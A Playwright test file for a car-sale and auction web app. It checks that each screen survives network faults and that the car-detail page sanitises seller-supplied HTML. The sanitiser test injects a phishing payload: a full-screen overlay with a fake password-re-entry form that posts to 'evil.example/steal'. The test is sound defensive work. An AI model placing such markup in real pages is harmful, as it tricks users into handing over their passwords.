/**
 * The built screens under faults: each screen × each of its opening operations × refused,
 * HTTP 500, not JSON and no answer. Every case runs in its own browser context whose requests
 * carry a client name, so the demo host applies its fault to that context only and the cases run
 * side by side. No case may leave an uncaught page error, a blank or frozen screen, or a back
 * control that does not work; once the fault is cleared, a retry leads back to content.
 */
import { devices, type APIRequestContext, type Browser, type Page } from '@playwright/test'
import { test, expect } from './fixtures'

const HOME = '/pages/home/index'
// A tab that a signed-out user can open.
const SHOPS = '/pages/shop/shop-list/index'
const RUNNING_LOT = '1810000000000000001'
/** A "no answer" lasts this long, then the connection goes away unanswered. */
const HANG_MS = 1500
const PARALLEL = 8

type Mode = 'refuse' | 'http500' | 'notjson' | 'hang'
const MODES: Mode[] = ['refuse', 'http500', 'notjson', 'hang']

interface Case {
  name: string
  /** The route with its query, opened by address. */
  route: string
  /** The opening operations: path prefixes the fault is put on, one case each. */
  ops: string[]
  /** Shown once the screen has its content. */
  content: string
  /** Tap-to-retry control shown after a failed load, when the screen has one. */
  retry?: string
}

function cases(vehicleId: string, lotVehicleId: string): Case[] {
  return [
    {
      name: 'home',
      route: HOME,
      ops: ['/mallapi/pagedevise', '/mallapi/goodsspu/page', '/mallapi/thememobile'],
      content: '.decorated, .default',
    },
    {
      name: 'vehicle list',
      route: '/pages/goods/goods-list/index',
      ops: ['/mallapi/goodsspu/page', '/mallapi/area/tree', '/mallapi/goodsspu/vehicletype', '/mallapi/thememobile'],
      content: '.goods-card .card',
      retry: '[data-test="load-failed"]',
    },
    {
      name: 'vehicle detail',
      route: `/pages/goods/goods-detail/index?id=${vehicleId}`,
      ops: [`/mallapi/goodsspu/${vehicleId}`, '/mallapi/goodsspu/carbase/', '/mallapi/goodsspuspec/tree', '/mallapi/ensuregoods/'],
      content: '.price-line__value',
    },
    {
      name: 'auction hall',
      route: '/pageB/vk-auction/index',
      ops: ['/mallapi/auctioninfo/realtime/list', '/mallapi/auctioninfo/finalModelAll/'],
      content: '.rt-row',
      retry: '[data-test="load-failed"]',
    },
    {
      name: 'auction vehicle detail',
      route: `/pageB/vk-auction/detail?id=${lotVehicleId}`,
      ops: [`/mallapi/goodsspu/${lotVehicleId}`, '/mallapi/goodsspu/carbase/'],
      content: '.auction-detail__name',
    },
    {
      name: 'live auction',
      route: `/pageB/vk-auction/raise?id=${RUNNING_LOT}&auctionType=0`,
      ops: ['/mallapi/auctioninfo/findAuctionId', '/mallapi/auctioninfo/findpriceAndNumber/'],
      content: '.raise-clock',
      retry: '[data-test="lot-wait"] button',
    },
    {
      name: 'bid history',
      route: `/pageB/vk-auction/auctionRevampedPage/bid-history?id=${RUNNING_LOT}`,
      ops: ['/mallapi/auctionuser/byId'],
      content: '.bid-row, .bid-history__empty',
      retry: '[data-test="load-failed"]',
    },
  ]
}

const routeOf = (route: string) => route.split('?')[0]!

async function fault(request: APIRequestContext, body: Record<string, unknown>): Promise<void> {
  expect((await request.post('/__demo/fault', { data: body })).ok()).toBe(true)
}

async function clearFault(request: APIRequestContext, client: string): Promise<void> {
  expect((await request.delete(`/__demo/fault?client=${client}`)).ok()).toBe(true)
}

/** The top screen's text other than its navigation bar: a screen with none is blank. */
async function bodyText(page: Page, route: string): Promise<string> {
  return page.locator(`[data-route="${route}"]`).evaluate((el) => {
    const copy = el.cloneNode(true) as HTMLElement
    copy.querySelectorAll('.nav-bar').forEach((n) => n.remove())
    return (copy.textContent ?? '').trim()
  })
}

/**
 * Leaves the screen: its back control, or on a tab screen the tab bar. `within` bounds the wait
 * for the control to take the tap: a control under a mask does not.
 */
async function leave(page: Page, route: string, within?: number): Promise<void> {
  const tap = within === undefined ? {} : { timeout: within }
  if (route === HOME) {
    await page.locator(`.tab-bar__item[data-tab="${SHOPS}"]`).click(tap)
    await expect(page.locator(`[data-route="${SHOPS}"]`)).toBeVisible()
    return
  }
  const dialog = page.locator('.van-dialog')
  if (await dialog.isVisible()) await dialog.locator('.van-dialog__confirm').click(tap)
  else await page.locator(`[data-route="${route}"] .nav-bar__back`).click(tap)
  await expect(page.locator(`[data-route="${HOME}"]`)).toBeVisible()
  await expect(page.locator(`[data-route="${route}"]`)).toHaveCount(0)
}

/** Opens a route by address in a fresh document. */
async function open(page: Page, route: string): Promise<void> {
  await page.goto('about:blank')
  await page.goto('/#' + route)
}

async function runCase(browser: Browser, request: APIRequestContext, baseURL: string, c: Case, op: string, mode: Mode, client: string) {
  const context = await browser.newContext({
    ...devices['Pixel 7'],
    baseURL,
    locale: 'zh-CN',
    timezoneId: 'Asia/Shanghai',
    extraHTTPHeaders: { 'x-demo-client': client },
  })
  // No single step may hold the whole run.
  context.setDefaultTimeout(15_000)
  const page = await context.newPage()
  const errors: string[] = []
  page.on('pageerror', (e) => errors.push(e.message))
  const route = routeOf(c.route)
  const screen = page.locator(`[data-route="${route}"]`)
  const label = `${c.name} × ${op} × ${mode}`
  try {
    await fault(request, { path: op, mode, client, hangMs: HANG_MS, msg: '服务暂不可用' })
    await open(page, c.route)
    await expect(screen, label).toBeVisible()
    if (mode === 'hang') {
      // While the request hangs, the screen is not frozen: it can be left at once.
      await page.waitForTimeout(400)
      await leave(page, route, 2000)
      await open(page, c.route)
      await expect(screen, label).toBeVisible()
    }
    // The failure shows as a dialog, a retry control or the content without the failed part; the
    // browser asks once more when a connection dies unanswered, so a hang shows after two.
    await page.waitForTimeout(mode === 'hang' ? 2 * HANG_MS : 600)
    const outcome = page
      .locator('.van-dialog')
      .or(screen.locator(c.retry ?? '[data-test="load-failed"]'))
      .or(screen.locator(c.content))
    await expect(outcome.filter({ visible: true }).first(), `${label}: no outcome`).toBeVisible({ timeout: 10_000 })
    await page.waitForTimeout(300)
    const dialogShown = await page.locator('.van-dialog').isVisible()
    if (!dialogShown) expect(await bodyText(page, route), `${label}: blank screen`).not.toBe('')
    await page.screenshot({ path: `test-results/screens/faults/${c.name.replace(/ /g, '-')}-${mode}-${op.replace(/\W+/g, '_')}.png` })

    await clearFault(request, client)
    if (dialogShown) {
      // The screen reported the failure and goes back; opened again it shows its content.
      await leave(page, route)
      await open(page, c.route)
    } else if (c.retry && (await page.locator(`[data-route="${route}"] ${c.retry}`).isVisible())) {
      await screen.locator(c.retry).click()
    } else if (!(await screen.locator(c.content).first().isVisible())) {
      await page.reload()
    }
    await expect(screen.locator(c.content).first(), `${label}: no content after the retry`).toBeVisible({ timeout: 10_000 })
    await leave(page, route)
    expect(errors, `${label}: uncaught page errors`).toEqual([])
  } finally {
    await clearFault(request, client)
    await context.close()
  }
}

test('every built screen survives each fault of its opening operations', async ({ browser, request }) => {
  test.setTimeout(240_000)
  await request.post('/__demo/reset')
  const baseURL = String(test.info().project.use.baseURL)
  const vehicles = (await (await request.get('/mallapi/goodsspu/page?current=1&size=1')).json()).data.records as Array<{ id: string }>
  const lot = (await (await request.get(`/mallapi/auctioninfo/findAuctionId?id=${RUNNING_LOT}`)).json()).data as { spuId: string }
  const all = cases(vehicles[0]!.id, String(lot.spuId).split(',')[0]!).flatMap((c) =>
    c.ops.flatMap((op) => MODES.map((mode) => ({ c, op, mode }))),
  )
  let next = 0
  const failures: string[] = []
  async function worker(n: number): Promise<void> {
    while (next < all.length) {
      const i = next++
      const { c, op, mode } = all[i]!
      try {
        await runCase(browser, request, baseURL, c, op, mode, `w${n}-${i}`)
      } catch (e) {
        const why = e instanceof Error ? e.message.split('\n').slice(0, 6).join('\n') : String(e)
        failures.push(`${c.name} × ${op} × ${mode}: ${why}`)
      }
    }
  }
  await Promise.all(Array.from({ length: PARALLEL }, (_, n) => worker(n)))
  expect(failures, failures.join('\n\n')).toEqual([])
})

test('a seller description cannot take over the screen, and its links open in the external web page', async ({ page, shot }) => {
  await page.route(/\/mallapi\/goodsspu\/1$/, async (route) => {
    const res = await route.fetch()
    const reply = (await res.json()) as { data: Record<string, unknown> }
    reply.data.description =
      '<p>车况精品，<a href="https://example.com/report?a=1&amp;b=2">查看检测报告</a></p>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">' +
      '<style>.nav-bar{display:none}</style>' +
      '<form action="https://evil.example/steal" method="post"><p>登录已过期，请重新输入密码</p>' +
      '<input name="pwd" type="password"><button>确定</button></form></div>'
    await route.fulfill({ response: res, json: reply })
  })
  await page.goto('/#/pages/goods/goods-detail/index?id=1')
  const screen = page.locator('[data-route="/pages/goods/goods-detail/index"]')
  const description = screen.locator('.description')
  await expect(description).toContainText('车况精品')
  await expect(description.locator('form, input, button, style')).toHaveCount(0)
  const box = await description.locator('div').first().evaluate((el) => getComputedStyle(el).position)
  expect(box).toBe('static')
  await expect(screen.locator('.nav-bar__back')).toBeVisible()
  await description.scrollIntoViewIfNeeded()
  await shot('faults-description-takeover')
  await description.locator('a').click()
  await expect(page).toHaveURL(/#\/pages\/public\/webview\?url=https%3A%2F%2Fexample\.com%2Freport%3Fa%3D1%26b%3D2$/)
  await expect(page.locator('[data-route="/pages/public/webview"] [data-test="host"]')).toHaveText('example.com')
})

test('a lot that does not exist is reported and left, not shown as a blank auction', async ({ page }) => {
  await page.goto('/#/pageB/vk-auction/raise?id=1899999999999999999&auctionType=0')
  const dialog = page.locator('.van-dialog')
  await expect(dialog).toContainText('该拍品不存在或已删除')
  await expect(page.locator('[data-route="/pageB/vk-auction/raise"] [data-test="end-countdown"]')).toHaveCount(0)
  await dialog.locator('.van-dialog__confirm').click()
  await expect(page.locator(`[data-route="${HOME}"]`)).toBeVisible()
  await expect(page.locator('[data-route="/pageB/vk-auction/raise"]')).toHaveCount(0)
})
